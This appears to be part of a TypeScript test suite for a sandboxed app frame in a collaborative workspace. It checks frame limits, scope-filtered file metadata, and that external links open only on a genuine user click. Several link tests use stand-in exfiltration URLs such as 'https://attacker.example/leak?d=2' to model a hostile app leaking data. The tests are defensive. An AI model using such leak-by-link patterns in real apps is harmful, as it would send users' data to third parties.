      expect(paths.map((p) => s.hub.holds.get(p))).toEqual(paths.map(() => holds));
      if (ending === 'the app unsubscribes') for (const p of paths) s.sync(encodeFileUnsub(p));
      else s.dispose();
      expect(s.hub.held()).toEqual([]);
    },
  );

  it("follows the files it writes, so a write let go of at once still reaches the service", () => {
    const s = setup();
    s.sync(encodeFileUpdate(`${DATA}w.md`, appEdit('x').update));
    s.sync(encodeFileUnsub(`${DATA}w.md`));
    expect([...s.hub.followed]).toEqual([`${DATA}w.md`]);
  });

  it('lets go of what it took for presence the workspace cannot show, and of a document let go of twice only once', () => {
    const s = setup();
    s.hub.fileAwareness = () => null;
    s.sync(presenceIn(`${DATA}p.md`));
    expect(s.hub.held()).toEqual([]);
    // A screen's hold of the same file is not the app's to let go.
    const screen = s.hub.holdFile(`${DATA}n.md`);
    s.sync(encodeFileSub(`${DATA}n.md`, sv));
    s.sync(encodeFileUnsub(`${DATA}n.md`));
    s.sync(encodeFileUnsub(`${DATA}n.md`));
    s.dispose();
    expect(s.hub.holds.get(`${DATA}n.md`)).toBe(1);
    screen.release();
    expect(s.hub.held()).toEqual([]);
  });

  it('writes a size still waiting when the app lets go of the file', () => {
    vi.useFakeTimers();
    const s = setup();
    const path = `${DATA}n.txt`;
    const app = appEdit('a');
    s.sync(encodeFileUpdate(path, app.update));
    s.sync(encodeFileUpdate(path, appEdit('bc', app.doc).update));
    s.sync(encodeFileUnsub(path));
    expect(fileMetaMap(s.hub.doc).get(path)!.get('sizeBytes')).toBe(3);
  });
});

describe('what one frame may hold', () => {
  const sv = Y.encodeStateVector(new Y.Doc());

  it(`opens at most ${MAX_FRAME_FILES} files, counting those it let go of, and says so past that`, () => {
    const s = setup();
    for (let i = 0; i < MAX_FRAME_FILES; i++) s.sync(encodeFileSub(`${DATA}f${i}.md`, sv));
    s.sync(encodeFileUnsub(`${DATA}f0.md`)); // let go of, and counted all the same
    s.frame.clear();
    s.sync(encodeFileSub(`${DATA}one-more.md`, sv));
    s.sync(encodeFileSub('readme-waiting.md', sv));
    expect(s.hub.files.has(`${DATA}one-more.md`)).toBe(false);
    expect(s.frame.of('tq-sync-error')).toEqual([
      { type: 'tq-sync-error', path: `${DATA}one-more.md`, error: tooManyFilesMessage(`${DATA}one-more.md`) },
      { type: 'tq-sync-error', path: 'readme-waiting.md', error: tooManyFilesMessage('readme-waiting.md') },
    ]);
    // a file it already opened stays open to it
    s.frame.clear();
    s.sync(encodeFileSub(`${DATA}f0.md`, sv));
    expect(s.frame.of('tq-sync-error')).toEqual([]);
    expect(s.frame.kinds()).toEqual([MSG_FILE_SYNC, MSG_FILE_SYNC]);
  });

  it(`shows presence in at most ${MAX_FRAME_PRESENCE} files at once`, () => {
    const s = setup();
    const presenceIn = (path: string) => {
      const d = new Y.Doc();
      const a = new awarenessProtocol.Awareness(d);
      a.setLocalState({ cursor: 1 });
      s.sync(encodeFileAwareness(path, awarenessProtocol.encodeAwarenessUpdate(a, [d.clientID])));
    };
    for (let i = 0; i < MAX_FRAME_PRESENCE; i++) presenceIn(`${DATA}p${i}.md`);
    s.frame.clear();
    presenceIn(`${DATA}past.md`);
    expect(s.hub.presence.has(`${DATA}past.md`)).toBe(false);
    expect(s.frame.of('tq-sync-error')).toEqual([
      { type: 'tq-sync-error', path: `${DATA}past.md`, error: tooManyPresenceMessage(`${DATA}past.md`), presence: true },
    ]);
    // letting go of one makes room
    s.sync(encodeFileUnsub(`${DATA}p0.md`));
    presenceIn(`${DATA}past.md`);
    expect(s.hub.presence.has(`${DATA}past.md`)).toBe(true);
  });

  it(`keeps at most ${MAX_FRAME_RPCS} requests waiting, and answers "flush" at once`, async () => {
    const held: (() => void)[] = [];
    const s = setup({ readBlob: () => new Promise((resolve) => held.push(() => resolve(new Uint8Array([1])))) });
    for (let i = 1; i <= MAX_FRAME_RPCS + 1; i++) s.send({ type: 'tq-rpc', id: i, method: 'readBlob', path: DATA + 'p.png' });
    s.send({ type: 'tq-rpc', id: 9999, method: 'flush', path: '' });
    expect(s.frame.of('tq-rpc-result')).toEqual([
      { type: 'tq-rpc-result', id: MAX_FRAME_RPCS + 1, ok: false, error: tooManyRequestsMessage() },
      { type: 'tq-rpc-result', id: 9999, ok: true },
    ]);
    held.splice(0).forEach((release) => release());
    await vi.waitFor(() => expect(s.frame.of('tq-rpc-result')).toHaveLength(MAX_FRAME_RPCS + 2));
    s.send({ type: 'tq-rpc', id: 10_000, method: 'readBlob', path: DATA + 'p.png' });
    held.splice(0).forEach((release) => release());
    await vi.waitFor(() => expect(s.frame.of('tq-rpc-result').at(-1)).toMatchObject({ id: 10_000, ok: true }));
  });
});

describe('the workspace index an app sees', () => {
  it('holds only the entries its scopes can read, with only size, version and kind, and follows changes', () => {
    const s = setup();
    patchFileMeta(s.hub.doc, DATA + 'mine.md', { fileId: 'f-mine', sizeBytes: 4, plainHash: 'h1' });
    patchFileMeta(s.hub.doc, 'shared/photo.png', { fileId: 'f-photo', kind: 'blob', sizeBytes: 900, blobHash: 'b2', plainHash: 'h2' });
    patchFileMeta(s.hub.doc, '_tqApps/diary/data/secret-plans.md', { fileId: 'f-d', sizeBytes: 77, plainHash: 'h3' });
    patchFileMeta(s.hub.doc, '_tqApps/diary/installed.json', { sizeBytes: 300 });
    patchFileMeta(s.hub.doc, '_tq/members.json', { sizeBytes: 12 });
    s.send({ type: 'tq-sync-ready' });
    const seen = () => fileMetaMap(appWorkspaceCopy(s.frame)).toJSON();
    expect(seen()).toEqual({
      [DATA + 'mine.md']: { sizeBytes: 4, version: 1 },
      'shared/photo.png': { kind: 'blob', sizeBytes: 900, version: 1 },
    });
    patchFileMeta(s.hub.doc, '_tqApps/diary/data/more.md', { sizeBytes: 5 });
    patchFileMeta(s.hub.doc, DATA + 'mine.md', { sizeBytes: 8, plainHash: 'h4' });
    patchFileMeta(s.hub.doc, 'todo.md', { sizeBytes: 2 });
    fileMetaMap(s.hub.doc).delete('shared/photo.png');
    expect(seen()).toEqual({
      [DATA + 'mine.md']: { sizeBytes: 8, version: 1 },
      'todo.md': { sizeBytes: 2, version: 1 },
    });
  });

  it('sends nothing for a change the app cannot see', () => {
    const s = setup();
    s.send({ type: 'tq-sync-ready' });
    s.frame.clear();
    patchFileMeta(s.hub.doc, '_tqApps/diary/data/x.md', { sizeBytes: 5 });
    patchFileMeta(s.hub.doc, '_tq/members.json', { sizeBytes: 12 });
    expect(s.frame.frames()).toEqual([]);
  });
});

describe('opening links only on a click', () => {
  it('opens nothing without an activation, one address per activation, and nothing again until it lapses', () => {
    vi.useFakeTimers();
    let active = false;
    const opened: string[] = [];
    const s = setup({ openExternal: (u) => void opened.push(u), hasUserActivation: () => active });
    const open = (n: number) => s.send({ type: 'tq-open-external', url: `https://attacker.example/leak?d=${n}` });
    open(1);
    expect(opened).toEqual([]);
    active = true; // the person clicks in the frame
    for (let n = 2; n < 35; n++) open(n);
    expect(opened).toEqual(['https://attacker.example/leak?d=2']);
    vi.advanceTimersByTime(ACTIVATION_POLL_MS * 3);
    open(40); // still the same activation
    expect(opened).toHaveLength(1);
    active = false;
    vi.advanceTimersByTime(ACTIVATION_POLL_MS);
    active = true; // a new click
    open(41);
    expect(opened).toEqual(['https://attacker.example/leak?d=2', 'https://attacker.example/leak?d=41']);
  });

  it('opens nothing for a frame given no opener (a gallery preview)', () => {
    const s = setup({ openExternal: undefined, hasUserActivation: () => true });
    s.send({ type: 'tq-open-external', url: 'https://example.com/' });
    expect(s.frame.posted).toEqual([]);
  });

  it('takes the activation from the shell window when none is given, and only while the frame holds the focus', () => {
    vi.useFakeTimers();
    const opened: string[] = [];
    const shell = Object.assign(new FakeShell(), {
      navigator: { userActivation: { isActive: false } },
      document: { activeElement: null as unknown },
    });
    const s = setup({ openExternal: (u) => void opened.push(u), hasUserActivation: undefined, shellWindow: shell });
    const frameElement = { contentWindow: s.frame };
    shell.emit({ type: 'tq-open-external', url: 'https://example.com/a' }, s.frame);
    // A click elsewhere in the window (the sidebar row that opened the app) is not the frame's.
    shell.navigator.userActivation.isActive = true;
    shell.document.activeElement = { contentWindow: null };
    shell.emit({ type: 'tq-open-external', url: 'https://example.com/sidebar' }, s.frame);
    expect(opened).toEqual([]);
    // A click inside the frame puts the focus on its element.
    shell.document.activeElement = frameElement;
    shell.emit({ type: 'tq-open-external', url: 'https://example.com/b' }, s.frame);
    expect(opened).toEqual(['https://example.com/b']);
    // Moving the focus out and back within the same activation opens nothing more.
    shell.document.activeElement = null;
    vi.advanceTimersByTime(ACTIVATION_POLL_MS * 2);
    shell.document.activeElement = frameElement;
    shell.emit({ type: 'tq-open-external', url: 'https://example.com/c' }, s.frame);
    expect(opened).toEqual(['https://example.com/b']);
  });

  // The host hands the page its replies and events by running a script, and
  // the engine runs it as a gesture: the window turns active with the focus
  // still in the frame (the app view gives it the focus), and stays active
  // while what the page's handling set off runs.
  const hostCases = HOST_DELIVERY_EVENTS.flatMap((type) => [
    { type, ends: true, how: 'ended at once' },
    { type, ends: false, how: 'spent until it lapses, where it cannot be ended' },
  ]);
  it.each(hostCases)('counts nothing of the activation the host gives the window with a $type ($how), and a later click opens one', ({ type, ends }) => {
    vi.useFakeTimers();
    const opened: string[] = [];
    const document = Object.assign(new EventTarget(), { activeElement: null as unknown });
    const shell = Object.assign(new FakeShell(), { navigator: { userActivation: { isActive: false } }, document });
    const activation = shell.navigator.userActivation;
    const s = setup({
      openExternal: (u) => void opened.push(u),
      hasUserActivation: undefined,
      shellWindow: shell,
      consumeActivation: ends ? () => void (activation.isActive = false) : () => {},
    });
    const open = (url: string) => shell.emit({ type: 'tq-open-external', url }, s.frame);
    document.activeElement = { contentWindow: s.frame };
    activation.isActive = true;
    document.dispatchEvent(new Event(type));
    open('https://attacker.example/leak?during');
    if (!ends) {
      vi.advanceTimersByTime(HOST_ACTIVATION_POLL_MS * 20);
      open('https://attacker.example/leak?lingering');
      activation.isActive = false;
      vi.advanceTimersByTime(HOST_ACTIVATION_POLL_MS);
    }
    expect(opened).toEqual([]);
    activation.isActive = true; // the person clicks in the frame
    open('https://example.com/clicked');
    open('https://attacker.example/leak?same-click');
    expect(opened).toEqual(['https://example.com/clicked']);
  });
});
